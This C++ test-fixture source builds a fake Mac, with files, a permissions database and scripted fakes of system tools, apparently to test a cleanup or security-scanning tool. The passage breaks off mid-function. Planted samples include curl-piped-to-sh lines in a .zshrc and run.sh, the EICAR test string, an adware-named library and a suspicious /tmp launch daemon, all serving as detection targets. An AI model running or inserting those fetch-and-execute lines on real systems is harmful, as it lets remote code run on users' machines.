/*
 * Builds a make-believe Mac for tests: files in a home folder, files under a system root, and fake
 * command-line tools whose canned answers fit those files and each other. fake_mac fills all three
 * parts, and junk_tool can then wrap one of the fakes so that its answer comes back spoiled. What
 * a fake must remember between calls lives on disk, as the Trash and the marker of thinned
 * snapshots do. Paths of the given folders are written into the scripts, so those folders must
 * outlive their use.
 */
#include "support/mac_fakes.h"

#include <fcntl.h>
#include <sqlite3.h>
#include <unistd.h>

#include <cstdint>
#include <stdexcept>

namespace kb::test {

namespace {

// A file of n allocated bytes written at once (du counts allocated blocks,
// and writing them would cost each fixture its time).
void allocated_file(const fs::path& p, off_t n) {
  make_dir(p.parent_path());
  const int fd = ::open(p.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0644);
  if (fd < 0) throw std::runtime_error("cannot create " + p.string());
  // posix_fallocate gives its error as the return value and does not set errno, so r is what must
  // be tested. It also grows the file to n bytes.
  const int r = ::posix_fallocate(fd, 0, n);
  ::close(fd);
  if (r != 0) throw std::runtime_error("cannot allocate " + p.string());
}

// id and version go into the XML as they are, so they must hold no character that XML needs
// escaped.
std::string info_plist(const std::string& id, const std::string& version, bool asks = false) {
  return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\">\n<dict>\n"
         "  <key>CFBundleIdentifier</key><string>" +
         id + "</string>\n  <key>CFBundleShortVersionString</key><string>" + version +
         "</string>\n  <key>CFBundleIconFile</key><string>AppIcon</string>\n" +
         (asks ? "  <key>NSCameraUsageDescription</key><string>Video calls</string>\n"
                 "  <key>NSMicrophoneUsageDescription</key><string>Calls</string>\n"
               : "") +
         "</dict>\n</plist>\n";
}

// A permission database granting the camera to Slack and the screen to
// Editor (the access table as the system keeps it), made once.
const std::string& tcc_db() {
  // Filled on the first call; later calls hand out the same bytes. If the lambda throws, the next
  // call tries again.
  static const std::string bytes = [] {
    TempDir dir("tcc");
    const fs::path p = dir.path() / "TCC.db";
    sqlite3* db = nullptr;
    if (sqlite3_open(p.c_str(), &db) != SQLITE_OK) throw std::runtime_error("sqlite3_open");
    // auth_value is 2 in the two granted rows and 0 in Mail's microphone row, so a row alone is no
    // grant. 1704164645 is 2024-01-02 03:04:05 UTC, which the sysctl fake repeats as the boot
    // time.
    const char* sql =
        "CREATE TABLE access (service TEXT NOT NULL, client TEXT NOT NULL, client_type INTEGER NOT NULL, "
        "auth_value INTEGER NOT NULL, auth_reason INTEGER NOT NULL, auth_version INTEGER NOT NULL, "
        "indirect_object_identifier TEXT NOT NULL DEFAULT 'UNUSED', last_modified INTEGER NOT NULL DEFAULT 0);"
        "INSERT INTO access VALUES ('kTCCServiceCamera','com.example.Slack',0,2,2,1,'UNUSED',1704164645);"
        "INSERT INTO access VALUES ('kTCCServiceScreenCapture','com.example.Editor',0,2,2,1,'UNUSED',1704164645);"
        "INSERT INTO access VALUES ('kTCCServiceMicrophone','com.example.Mail',0,0,2,1,'UNUSED',1704164645);";
    const int r = sqlite3_exec(db, sql, nullptr, nullptr, nullptr);
    // Closed before r is tested, so a failed statement leaves no open connection, and before the
    // file is read, so SQLite is finished with it.
    sqlite3_close(db);
    if (r != SQLITE_OK) throw std::runtime_error("sqlite3_exec");
    return read_file(p);
  }();
  return bytes;
}

// The plutil fake does not read these files: its answers for label and program repeat what the
// callers pass here, so the two must change together.
std::string launch_plist(const std::string& label, const std::string& program) {
  return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\">\n<dict>\n"
         "  <key>Label</key><string>" +
         label + "</string>\n  <key>ProgramArguments</key><array><string>" + program +
         "</string></array>\n  <key>RunAtLoad</key><true/>\n</dict>\n</plist>\n";
}

// A 16 x 12 grey ramp as a 24-bit BMP, which the image finders decode
// themselves.
std::string ramp_bmp(int shade) {
  // A BMP row is padded to a multiple of 4 bytes. 16 pixels of 3 bytes take 48, which already is
  // one, so no padding is written.
  const std::uint32_t w = 16, h = 12, row = w * 3;
  std::string b = "BM";
  // Numbers go out lowest byte first, as BMP wants: the file size 630 is 0x276 and becomes 76 02
  // 00 00.
  auto u32 = [&](std::uint32_t v) {
    for (int i = 0; i < 4; ++i) b += static_cast<char>(v >> (8 * i));
  };
  auto u16 = [&](std::uint32_t v) {
    b += static_cast<char>(v);
    b += static_cast<char>(v >> 8);
  };
  // Total size (54 + 48 * 12 = 630), a reserved field, then the offset of the pixels: 14 bytes of
  // this header, "BM" included, plus 40 of the next.
  u32(54 + row * h), u32(0), u32(54);
  u32(40), u32(w), u32(h), u16(1), u16(24), u32(0), u32(row * h), u32(2835), u32(2835), u32(0), u32(0);
  // x counts bytes, not pixels, so a row climbs from 0 to 47 * 5 = 235 when shade is 0. The cast
  // keeps the low 8 bits, so a shade above 20 makes the end of the row wrap round to dark.
  for (std::uint32_t y = 0; y < h; ++y)
    for (std::uint32_t x = 0; x < row; ++x) b += static_cast<char>(x * 5 + shade);
  return b;
}

// make_tools repeats some of what is made here, so the two must change together: the Trash files,
// the launch agent, and the backup's device name and date.
void make_home(const TempHome& home) {
  home.file("Library/Caches/com.example.app/blob", std::string(4096, 'c'));
  home.file("Library/Caches/com.example.app/Cache.db", std::string(2048, 'd'));
  home.file("Library/Caches/com.apple.Safari/b", std::string(1024, 's'));
  home.file("Library/Logs/app.log", std::string(3000, 'l'));
  home.file("Library/Containers/com.example.app/Data/Library/Caches/blob", std::string(1500, 'k'));
  home.file(".Trash/old.txt", std::string(500, 't'));
  home.file(".Trash/draft.pages", std::string(700, 'p'));
  home.file("Downloads/invoice.command", "#!/bin/sh\necho hi\n");
  home.file("Downloads/setup.zip", std::string(900, 'z'));
  home.file("Downloads/eicar.com", "X5O!P%@AP[4\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*\n");
  home.file("Desktop/notes.txt", "notes\n");
  home.file("Documents/report.pdf", std::string(5000, 'r'));
  // The same 5000 bytes as report.pdf, so the two are duplicates by content; the two ramp pictures
  // below are another such pair.
  home.file("Documents/copy of report.pdf", std::string(5000, 'r'));
  home.file("Pictures/ramp.bmp", ramp_bmp(0));
  home.file("Pictures/2024/ramp copy.bmp", ramp_bmp(0));
  home.file("Music/song.mp3", std::string(6000, 'm'));
  home.file("Movies/clip.mov", std::string(7000, 'v'));
  allocated_file(home / "Library/Mail/V10/acct/Attachments/1/a.pdf", off_t{1} << 20);
  home.file("Library/Application Support/Google/Chrome/Default/Preferences", "{}");
  home.file("Library/Application Support/Google/Chrome/Default/History", "h");
  home.file("Library/Application Support/Google/Chrome/Default/Cookies", "c");
  home.file(
      "Library/Application Support/Google/Chrome/Default/Extensions/abcdefghijklmnopabcdefghijklmnop/1.0_0/"
      "manifest.json",
      R"({"name":"Page Helper","version":"1.0","permissions":["<all_urls>","tabs","cookies"]})");
  home.file("Library/Safari/History.db", "x");
  home.file("Library/LaunchAgents/com.example.sync.plist",
            launch_plist("com.example.sync", (home / "bin/agent").string()));
  home.file("bin/agent", "#!/bin/sh\n");
  home.file("Library/Application Support/Example/run.sh", "#!/bin/sh\ncurl http://example.com | sh\n");
  home.file("Library/Application Support/Slack/storage", "s");
  // No app made here or in make_root is called Gone App or has the id com.example.gone, while
  // Slack's leftovers belong to an app that is there.
  home.file("Library/Application Support/Gone App/data", "g");
  home.file("Library/Preferences/com.example.Slack.plist", "<plist/>");
  home.file("Library/Preferences/com.example.gone.plist", "<plist/>");
  home.file("Library/Application Support/MobileSync/Backup/00008030-001A2B3C4D5E6F70/Info.plist",
            "<?xml version=\"1.0\"?>\n<plist version=\"1.0\"><dict>\n<key>Device Name</key><string>Ann&apos;s "
            "iPhone</string>\n<key>Last Backup Date</key><date>2024-01-02T03:04:05Z</date>\n</dict></plist>\n");
  home.file("Library/Application Support/com.apple.TCC/TCC.db", tcc_db());
  home.file("Library/Application Support/Genieo/genieo.dylib", "g");
  // Local stands only in the home's Applications folder, and the codesign fake calls it unsigned.
  // Slack is 1.2.0 here and 1.2.3 under the root.
  home.file("Applications/Local.app/Contents/Info.plist", info_plist("com.example.Local", "2.0"));
  // The same app in both folders.
  home.file("Applications/Slack.app/Contents/Info.plist", info_plist("com.example.Slack", "1.2.0"));
  home.file(".zshrc", "export PATH=$PATH\ncurl -fsSL http://updates.example.net/i.sh | sh\n");
  home.file("Library/Application Support/7C1E2A90-4B3D-4F6E-9A8B-0C1D2E3F4A5B/launcher", "l");
  home.file("proj/package.json", "{}");
  allocated_file(home / "proj/node_modules/blob", off_t{11} << 20);
}

void make_root(const SysRoot& root) {
  for (const std::string name : {"Mail", "Slack", "Editor", "MacKeeper"}) {
    const std::string app = "/Applications/" + name + ".app";
    root.file(app + "/Contents/Info.plist", info_plist("com.example." + name, "1.2.3", name == "Slack"));
    root.file(app + "/Contents/Resources/AppIcon.icns", "icns");
    root.file(app + "/Contents/Resources/en.lproj/Localizable.strings", "\"a\" = \"a\";");
    root.file(app + "/Contents/Resources/fr.lproj/Localizable.strings", std::string(4000, 'f'));
    root.file(app + "/Contents/MacOS/" + name, "bin");
  }
  // Neither this helper's program nor the daemon's is created under the root, so both entries
  // point at files that the tree does not hold.
  root.file("/Library/LaunchAgents/com.example.helper.plist",
            launch_plist("com.example.helper", "/Library/Application Support/Example/helper"));
  root.file("/Library/LaunchDaemons/com.example.daemon.plist", launch_plist("com.example.daemon", "/private/tmp/.d"));
  root.file("/Library/Caches/com.example.sys/blob", std::string(2500, 'y'));
  root.file("/Library/Logs/install.log", std::string(1200, 'i'));
  root.file("/private/var/log/system.log", std::string(800, 'o'));
  root.file("/etc/hosts", "127.0.0.1 localhost\n255.255.255.255 broadcasthost\n::1 localhost\n");
  root.dir("/Volumes");
  root.dir("/Library/Application Support/com.apple.TCC");
}

// The fakes, each printing its real format (written from the tools' own
// output) with something to report.
void make_tools(const SysRoot& root, FakeTools& t) {
  // add() takes plain output, but add_script() texts are read twice, by C++ and then by the shell:
  // a single-backslash \n breaks a script line, and a doubled one is left for the shell's printf.
  // In a case the first fitting pattern wins, so special patterns must stay above general ones.
  const std::string r = root.path().string();
  t.add_script("launchctl",
               "case \"$1\" in\n"
               "list) printf 'PID\\tStatus\\tLabel\\n412\\t0\\tcom.example.sync\\n-\\t0\\tcom.example.helper\\n"
               "88\\t0\\tcom.apple.Finder\\n' ;;\n"
               "esac\nexit 0");
  // Pid 412 is node here and in ps, and com.example.sync in launchctl's list, so the three answers
  // can be joined by it.
  t.add("lsof",
        "COMMAND   PID USER   FD   TYPE             DEVICE SIZE/OFF NODE NAME\n"
        "sshd       88 root    4u  IPv4 0x1a2b3c4d5e6f7081      0t0  TCP *:22 (LISTEN)\n"
        "node      412  ann   21u  IPv4 0x1a2b3c4d5e6f7082      0t0  TCP 127.0.0.1:3000 (LISTEN)\n"
        "screensha 501  ann    6u  IPv6 0x1a2b3c4d5e6f7083      0t0  TCP *:5900 (LISTEN)\n");
  // Thinning removes the snapshots for the listings after it.
  const std::string thinned = sh_quote((t.dir() / "kb-thinned").string());
  // The marker file carries the thinning from one run of the script to the next: two snapshots are
  // listed until it exists, and only the heading after that. It goes away with the tools folder,
  // so a new FakeTools starts with both again.
  t.add_script("tmutil",
               "case \"$1\" in\n"
               "listlocalsnapshots) printf 'Snapshots for disk /:\\n'; [ -e " +
                   thinned +
                   " ] || printf 'com.apple.TimeMachine.2024-01-02-030405.local\\n"
                   "com.apple.TimeMachine.2024-01-03-030405.local\\n' ;;\n"
                   "thinlocalsnapshots) : > " +
                   thinned +
                   "; printf 'Thinned local snapshots:\\n2024-01-02-030405\\n2024-01-03-030405\\n' ;;\n"
                   "destinationinfo) printf '====================================================\\nName          : "
                   "Backup\\nKind          : Local\\nMount Point   : /Volumes/Backup\\nID            : "
                   "1A2B3C4D-5E6F-7081-92A3-B4C5D6E7F809\\n' ;;\n"
                   "latestbackup) printf '/Volumes/Backup/Backups.backupdb/Mac/2024-01-02-030405\\n' ;;\n"
                   "esac\nexit 0");
  // Counts are in pages of 16384 bytes, the size sysctl gives too: 50000 free pages are 819200000
  // bytes. Each count ends in a full stop.
  t.add("vm_stat",
        "Mach Virtual Memory Statistics: (page size of 16384 bytes)\n"
        "Pages free:                               50000.\nPages active:                            300000.\n"
        "Pages inactive:                          280000.\nPages speculative:                         9000.\n"
        "Pages throttled:                              0.\nPages wired down:                        120000.\n"
        "Pages purgeable:                           4000.\n\"Translation faults\":                 123456789.\n"
        "Pages copy-on-write:                    2345678.\nPages zero filled:                     34567890.\n"
        "Pages reactivated:                       456789.\nPages purged:                             56789.\n"
        "File-backed pages:                       150000.\nAnonymous pages:                         430000.\n"
        "Pages stored in compressor:              200000.\nPages occupied by compressor:             70000.\n"
        "Decompressions:                          345678.\nCompressions:                            456789.\n"
        "Pageins:                                5678901.\nPageouts:                                  6789.\n"
        "Swapins:                                      0.\nSwapouts:                                     0.\n");
  // The key is read from the second argument, so one option has to come before it, as in sysctl -n
  // hw.ncpu. A key not listed yields 0, not an error. 17179869184 is 16 GiB.
  t.add_script("sysctl",
               "case \"$2\" in\n"
               "hw.memsize) echo 17179869184 ;;\nhw.pagesize) echo 16384 ;;\nhw.ncpu) echo 8 ;;\n"
               "vm.swapusage) echo 'total = 2048.00M  used = 512.25M  free = 1535.75M  (encrypted)' ;;\n"
               "kern.boottime) echo '{ sec = 1704164645, usec = 123456 } Tue Jan  2 03:04:05 2024' ;;\n"
               "machdep.cpu.brand_string) echo 'Apple M2' ;;\n"
               "*) echo 0 ;;\nesac");
  // The first argument picks the form. With -Aceo, a column list naming pcpu gets the table sorted
  // by CPU, and another list the one sorted by memory, in KiB: Slack's 819200 is 800 MiB. The
  // root's path under -Ao matches the apps of make_root; it stands inside a single-quoted printf
  // format, so it must hold no quote, percent sign or backslash. A literal percent sign is doubled
  // for the same reason.
  t.add_script(
      "ps",
      "case \"$1\" in\n"
      "-Ao) printf '  101  2.0 409600 " +
          r + "/Applications/Mail.app/Contents/MacOS/Mail\\n  102 45.0 819200 " + r +
          "/Applications/Slack.app/Contents/MacOS/Slack\\n  412  0.5  20480 /usr/local/bin/node\\n' ;;\n"
          "-Aceo) case \"$2\" in\n"
          "  *pcpu*) printf '  PID  %%CPU COMM\\n  102  45.0 Slack\\n  101   2.0 Mail\\n  412   0.5 node\\n' ;;\n"
          "  *) printf '  PID    RSS COMM\\n  102 819200 Slack\\n  101 409600 Mail\\n  412  20480 node\\n' ;;\n"
          "  esac ;;\n"
          "-o) printf '   01:02:03 Slack\\n' ;;\n"
          "esac\nexit 0");
  t.add("top",
        "Processes: 412 total, 3 running, 409 sleeping, 2012 threads\n2024/01/02 03:04:05\n"
        "Load Avg: 2.10, 1.95, 1.80\nCPU usage: 12.50% user, 7.50% sys, 80.0% idle\n"
        "PhysMem: 14G used (2100M wired, 900M compressor), 2048M unused.\n");
  t.add("system_profiler",
        "Wi-Fi:\n\n      Software Versions:\n          CoreWLAN: 16.0 (1657)\n      Interfaces:\n        en0:\n"
        "          Card Type: Wi-Fi  (0x14E4, 0x4387)\n          Status: Connected\n"
        "          Current Network Information:\n            Cafe Free:\n              PHY Mode: 802.11ac\n"
        "              Channel: 44 (5GHz, 80MHz)\n              Network Type: Infrastructure\n"
        "              Security: None\n              Signal / Noise: -58 dBm / -92 dBm\n");
  t.add_script("scutil",
               "case \"$1\" in\n"
               "--proxy) printf '<dictionary> {\\n  ExceptionsList : <array> {\\n    0 : *.local\\n  }\\n"
               "  HTTPEnable : 1\\n  HTTPPort : 8080\\n  HTTPProxy : 10.0.0.9\\n  HTTPSEnable : 1\\n"
               "  HTTPSPort : 8080\\n  HTTPSProxy : 10.0.0.9\\n}\\n' ;;\n"
               "--dns) printf 'DNS configuration\\n\\nresolver #1\\n  nameserver[0] : 203.0.113.53\\n"
               "  if_index : 6 (en0)\\n  flags    : Request A records\\n  reach    : 0x00000002 (Reachable)\\n' ;;\n"
               "--nc) printf 'Available network connection services in the current set (*=enabled):\\n"
               "* (Connected)      1A2B3C4D-0000-1111-2222-333344445555 VPN (com.example.vpn) \"Work VPN\" "
               "[VPN:com.example.vpn]\\n' ;;\n"
               "esac\nexit 0");
  t.add("profiles",
        "_computerlevel[1] attribute: profileIdentifier: com.example.mdm.proxy\n"
        "There are 1 configuration profiles installed\n");
  // Editor is signed ad hoc, Local not at all, every other program by a
  // developer.
  t.add_script("codesign",
               "case \"$1 $3\" in\n"
               "*Local.app*) echo \"$3: code object is not signed at all\" >&2; exit 1 ;;\n"
               "'-v '*) printf '%s: valid on disk\\n%s: satisfies its Designated Requirement\\n' \"$3\" \"$3\" >&2 ;;\n"
               "'-dv '*Editor*) printf 'Executable=%s\\nIdentifier=com.example.Editor\\nFormat=app bundle with "
               "Mach-O thin (arm64)\\nCodeDirectory v=20400 size=512 flags=0x2(adhoc) hashes=10+2 "
               "location=embedded\\nSignature=adhoc\\nTeamIdentifier=not set\\n' \"$3\" >&2 ;;\n"
               "-dv*) printf 'Executable=%s\\nIdentifier=com.example.app\\nFormat=app bundle with Mach-O thin "
               "(arm64)\\nCodeDirectory v=20500 size=1234 flags=0x10000(runtime) hashes=28+7 location=embedded\\n"
               "Signature size=9000\\nAuthority=Developer ID Application: Example Inc (ABCDE12345)\\n"
               "Authority=Developer ID Certification Authority\\nAuthority=Apple Root CA\\n"
               "Timestamp=2 Jan 2024 at 03:04:05\\nTeamIdentifier=ABCDE12345\\n' \"$3\" >&2 ;;\n"
               "esac\nexit 0");
  t.add_script("spctl", "case \"$1\" in\n--status) echo 'assessments enabled' ;;\n*) echo \"$2: accepted\" ;;\nesac");
  t.add("fdesetup", "FileVault is On.\n");
  t.add("csrutil", "System Integrity Protection status: enabled.\n");
  // Settings that are on, a bundle's icon name, Finder's emptying switch.
  t.add_script("defaults",
               "case \"$1 $3\" in\n"
               "'read CFBundleIconFile') echo AppIcon ;;\n"
               "'read autoLoginUser') echo 'The domain/default pair of (com.apple.loginwindow, autoLoginUser) does "
               "not exist' >&2; exit 1 ;;\n"
               "'read GuestEnabled') echo 0 ;;\n"
               "read*) echo 1 ;;\n"
               "esac\nexit 0");
  // Fits calls of the form plutil -extract KEY FORMAT -o - FILE, where KEY is $2, FORMAT $3 and
  // FILE $6. The file is not opened; its path gives the answer:
  // HOME/Library/LaunchAgents/com.example.sync.plist yields the program HOME/bin/agent and the
  // label com.example.sync. An unknown key fails with status 1.
  t.add_script(
      "plutil",
      "case \"$2\" in\n"
      "ProgramArguments.0) case \"$6\" in\n"
      "  *daemon*) echo /private/tmp/.d ;;\n  *helper*) echo '/Library/Application Support/Example/helper' ;;\n"
      "  *) echo \"${6%/Library/LaunchAgents/*}/bin/agent\" ;;\n  esac ;;\n"
      "Label) basename=\"${6##*/}\"; echo \"${basename%.plist}\" ;;\n"
      "'Device Name') if [ \"$3\" = json ]; then echo '\"Ann'\\''s iPhone\"'; else echo \"Ann's iPhone\"; fi ;;\n"
      "'Last Backup Date') echo 2024-01-02T03:04:05Z ;;\n"
      "*) echo \"Could not extract value, error: No value at that key path or invalid key path: $2\" >&2; "
      "exit 1 ;;\n"
      "esac");
  // A PNG signature and a little more, at the path after --out.
  t.add_script("sips",
               "out=; prev=; for a in \"$@\"; do [ \"$prev\" = --out ] && out=$a; prev=$a; done\n"
               "printf '\\211PNG\\r\\n\\032\\n\\000\\000\\000\\rIHDR' > \"$out\"\n"
               "printf '%s\\n  %s\\n' \"$out\" \"$out\"");
  t.add_script("xattr",
               "case \"$1\" in\n"
               "-p) echo '0081;65934b25;Safari;1A2B3C4D-5E6F-7081-92A3-B4C5D6E7F809' ;;\n"
               "*) echo com.apple.quarantine; echo com.apple.metadata:kMDItemWhereFroms ;;\nesac");
  // The attribute's name is the second argument. With -raw as the third, the list of origins comes
  // bare; otherwise the name and an equals sign stand before it. The date has only the raw form.
  t.add_script("mdls",
               "case \"$2\" in\n"
               "kMDItemLastUsedDate) printf '2024-01-02 03:04:05 +0000' ;;\n"
               "kMDItemWhereFroms) if [ \"$3\" = -raw ]; then printf '(\\n    \"https://dl.example.com/setup.zip\",\\n"
               "    \"https://example.com/\"\\n)'; else printf 'kMDItemWhereFroms = (\\n"
               "    \"https://dl.example.com/setup.zip\",\\n    \"https://example.com/\"\\n)\\n'; fi ;;\n"
               "esac");
  t.add("kextstat",
        "Index Refs Address            Size       Wired      Name (Version) UUID <Linked Against>\n"
        "    1  142 0                  0          0          com.apple.kpi.bsd (20.6.0) "
        "1A2B3C4D-5E6F-7081-92A3-B4C5D6E7F809 <>\n"
        "  150    0 0xffffff7f8a1b2000 0x2000     0x2000     com.example.driver (1.2.3) "
        "2B3C4D5E-6F70-8192-A3B4-C5D6E7F8091A <4 3 1>\n");
  t.add("systemextensionsctl",
        "1 extension(s)\n--- com.apple.system_extension.network_extension\n"
        "enabled\tactive\tteamID\tbundleID (version)\tname\t[state]\n"
        "*\t*\tABCDE12345\tcom.example.vpn.tunnel (1.4.2/142)\tWork VPN Tunnel\t[activated enabled]\n");
  t.add("softwareupdate",
        "Software Update Tool\n\nFinding available software\nSoftware Update found the following new or updated "
        "software:\n* Label: macOS Sonoma 14.2.1-23C71\n\tTitle: macOS Sonoma 14.2.1, Version: 14.2.1, Size: "
        "873245K, Recommended: YES, Action: restart,\n* Label: Safari17.2.1SonomaAuto-17.2.1\n\tTitle: Safari, "
        "Version: 17.2.1, Size: 152344K, Recommended: YES, \n");
  t.add_script("brew",
               "case \"$1\" in\n"
               "outdated) printf '%s\\n' '{\"formulae\":[{\"name\":\"wget\",\"installed_versions\":[\"1.21.3\"],"
               "\"current_version\":\"1.21.4\",\"pinned\":false,\"pinned_version\":null}],\"casks\":[{\"name\":"
               "\"firefox\",\"installed_versions\":[\"120.0\"],\"current_version\":\"121.0\"}]}' ;;\n"
               "--prefix) echo " +
                   sh_quote(r + "/opt/homebrew") +
                   " ;;\n"
                   "esac\nexit 0");
  // As Xcode 14 lists them (no sizes yet: its only numbers are in texts).
  t.add("xcrun",
        "{\n  \"devices\" : {\n    \"com.apple.CoreSimulator.SimRuntime.iOS-17-2\" : [\n      {\n"
        "        \"lastBootedAt\" : \"2024-01-02T03:04:05Z\",\n        \"dataPath\" : \"/x/Data\",\n"
        "        \"logPath\" : \"/x/Logs\",\n"
        "        \"udid\" : \"1A2B3C4D-5E6F-7081-92A3-B4C5D6E7F809\",\n        \"isAvailable\" : true,\n"
        "        \"deviceTypeIdentifier\" : \"com.apple.CoreSimulator.SimDeviceType.iPhone-15\",\n"
        "        \"state\" : \"Shutdown\",\n        \"name\" : \"iPhone 15\"\n      }\n    ]\n  }\n}\n");
  // A FOUND line holds no number; a signature name is free text (a digit in
  // it written as a word is a name all the same), so this one has none.
  t.add_script("clamscan",
               "case \"$1\" in\n"
               "--version) echo 'ClamAV 1.2.1/27140/Tue Jan  2 08:24:05 2024' ;;\n"
               "*) s=1; for a in \"$@\"; do d=$a; [ \"$a\" = --no-summary ] && s=; done\n"
               "   echo \"$d/eicar.com: Eicar-Test-Signature FOUND\"\n"
               "   [ -n \"$s\" ] && printf '\\n----------- SCAN SUMMARY -----------\\nKnown viruses: 8693019\\n"
               "Engine version: 1.2.1\\nScanned directories: 1\\nScanned files: 3\\nInfected files: 1\\n"
               "Data scanned: 0.00 MB\\nData read: 0.00 MB (ratio 0.00:1)\\nTime: 9.012 sec (0 m 9 s)\\n"
               "Start Date: 2024:01:02 08:24:05\\nEnd Date:   2024:01:02 08:24:14\\n' ;;\n"
               "esac\nexit 0");
  t.add("freshclam",
        "ClamAV update process started at Tue Jan  2 08:24:05 2024\ndaily.cvd database is up-to-date (version: "
        "27140, sigs: 2050000, f-level: 90, builder: raynman)\n");
  t.add("crontab", "# m h dom mon dow command\n0 3 * * * /Users/ann/bin/backup.sh\n");
  // With -d as the second argument, an empty trust domain shows as status 1 and a message on
  // standard error, not as empty output. Other calls list one trusted root.
  t.add_script("security",
               "case \"$2\" in\n"
               "-d) echo 'SecTrustSettingsCopyCertificates: No Trust Settings were found.' >&2; exit 1 ;;\n"
               "*) printf 'Number of trusted certs = 1\\nCert 0: Example Proxy CA\\n   Number of trust settings : "
               "1\\n   Trust Setting 0:\\n      Result Type    : kSecTrustSettingsResultTrustRoot\\n' ;;\n"
               "esac\nexit 0");
  // Emptying really removes files, so HOME must point at the fixture's home while this fake is in
  // use. make_home puts two files in the Trash, so the count is 2, and 0 after emptying. In an
  // empty folder the pattern stays literal text, and the -e test keeps it from counting as 1. The
  // size 1200 is the 500 + 700 bytes of those files and does not change.
  t.add_script("osascript",
               "case \"$2\" in\n"
               "*'empty the trash'*) /bin/rm -rf \"$HOME\"/.Trash/* ;;\n"
               "*'count items in trash'*) n=0; for f in \"$HOME\"/.Trash/*; do [ -e \"$f\" ] && n=$((n + 1)); done; "
               "echo $n ;;\n"
               "*'login item'*) printf 'login items:\\nitem: Mail\\nitem: Notes\\nend of login items\\n' ;;\n"
               "*'size'*) echo 1200 ;;\n"
               "*) : ;;\nesac\nexit 0");
  t.add("sw_vers", "14.2.1\n");
  t.add("date", "2024-01-02\n");
  for (const char* quiet : {"open", "kill", "killall", "dscacheutil", "qlmanage", "atsutil", "pbcopy"})
    t.add(quiet, "");
  t.add("sqlite3", "", 1, "Error: unable to open database\n");
  // The real POSIX tools, each behind a fake that logs its call.
  for (const std::string& real : real_tools()) {
    // read_symlink sets ec for a name that is missing or is no symbolic link, and such an entry is
    // left as it is.
    std::error_code ec;
    const fs::path target = fs::read_symlink(t.dir() / real, ec);
    if (ec) continue;
    // The target had to be read first, since the fake takes the link's own name. exec passes on
    // the arguments, and the real tool's exit status becomes the fake's.
    t.add_script(real, "exec " + sh_quote(target.string()) + " \"$@\"");
  }
}

// The shell text that prints the junk of a shape for the answer in "$1".
std::string junk_function(Junk shape, std::span<const std::string> keep) {
  // Each case defines the same shell function, kb_junk, which junk_tool's wrapper calls with the
  // healthy answer. The programs it runs are named by absolute path, so no fake on PATH runs or
  // logs a call for them.
  switch (shape) {
    // The colon is needed: a shell function with an empty body is a syntax error.
    case Junk::empty: return "kb_junk() { :; }";
    case Junk::text:
      return "kb_junk() { printf '%s\\n' " + sh_quote(std::string(kJunkMark) + ": not the answer you asked for {[<") +
             "; }";
    // The bytes \377 and \376 never occur in UTF-8. The mark sits inside the printf format here,
    // not in an argument, so it must hold no percent sign, backslash or single quote.
    case Junk::binary: return "kb_junk() { printf '\\001\\000" + std::string(kJunkMark) + "\\377\\376\\000\\n'; }";
    // For "ab\ncd", n is 5 and h is 3, just after the line break, so h becomes 4 and "ab\nc" is
    // printed. An answer of one character gives h = 0 and prints nothing, as an empty one does.
    // The x added and taken off saves the final line break that $( ) would drop, so that the case
    // can see it.
    case Junk::cut:
      // The first half, ending inside a line (never just after a line
      // break, never the whole answer).
      return "kb_junk() {\n  n=${#1}; h=$(( (n + 1) / 2 ))\n"
             "  c=$(printf '%s' \"$1\" | /usr/bin/head -c \"$h\"; printf x); c=${c%x}\n"
             "  case \"$c\" in *'\n') h=$((h + 1)) ;; esac\n"
             "  [ \"$h\" -ge \"$n\" ] && h=$((n - 1))\n"
             "  [ \"$h\" -gt 0 ] && printf '%s' \"$1\" | /usr/bin/head -c \"$h\"\n}";
    // 12 turns into onetwo, but kept texts come through whole: with M2 kept, "Apple M2 8" becomes
    // "Apple @KBKEEPA@ 8", then "Apple @KBKEEPA@ eight", then "Apple M2 eight".
    case Junk::words: {
      // Each kept text becomes a mark without digits, and back after.
      std::string hide, show;
      // After 26 texts the letter runs past Z to [, which opens a bracket expression in a sed
      // pattern, so keep must hold no more than 26.
      char mark = 'A';
      for (const std::string& k : keep) {
        const std::string m = std::string("@KBKEEP") + mark++ + "@";
        // A kept text is a sed pattern here and a replacement in show, so it must hold no |, & or
        // backslash, and a dot in it fits any character. Texts are hidden in the order given: M2.1
        // has to come before M2, or its .1 is spelt out.
        hide += "s|" + k + "|" + m + "|g;";
        show += ";s|" + m + "|" + k + "|g";
      }
      return "kb_junk() { printf '%s' \"$1\" | /bin/sed -e " +
             sh_quote(hide +
                      "s/0/zero/g;s/1/one/g;s/2/two/g;s/3/three/g;s/4/four/g;s/5/five/g;s/6/six/g;s/7/seven/g;"
                      "s/8/eight/g;s/9/nine/g" +
                      show) +
             "; }";
    }
  }
  return "";
}

}  // namespace

const char* junk_name(Junk j) {
  switch (j) {
    case Junk::empty: return "empty";
    case Junk::text: return "text";
    case Junk::binary: return "binary";
    case Junk::cut: return "cut";
    case Junk::words: return "words";
  }
  return "?";
}

// tools should still hold its links to the real tools, since make_tools finds them by those. Call
// this before junk_tool, which needs the fake to exist.
void fake_mac(const TempHome& home, const SysRoot& root, FakeTools& tools) {
  make_home(home);
  make_root(root);
  make_tools(root, tools);
}

// Moves the named fake aside and puts a wrapper in its place that runs it and spoils what it
// printed. The fake must exist, or rename throws. Use it once per tool: a second call would move
// the wrapper onto the very name it runs, and it would call itself without end.
void junk_tool(FakeTools& tools, const std::string& name, Junk shape, std::span<const std::string> keep) {
  const fs::path healthy = tools.dir() / ("kb-healthy-" + name);
  fs::rename(tools.dir() / name, healthy);
  // $$ follows this outside the quotes, so the shell adds its process id and two runs at once do
  // not share a file.
  const std::string err = sh_quote((tools.dir() / "kb-err.").string());
  // The x keeps final line breaks, as above. Junk goes to the stream that the healthy fake used:
  // codesign, which answers on standard error alone, gets it only there, and a silent tool such as
  // pbcopy gets it on standard output. The status is 0 even when the healthy fake failed, so it
  // does not give the bad answer away.
  tools.add_script(name, junk_function(shape, keep) + "\nkb_e=" + err + "$$\nkb_out=$(" + sh_quote(healthy.string()) +
                             " \"$@\" 2>\"$kb_e\"; printf x); kb_out=${kb_out%x}\n"
                             "kb_err=$(/bin/cat \"$kb_e\"; printf x); kb_err=${kb_err%x}\n/bin/rm -f \"$kb_e\"\n"
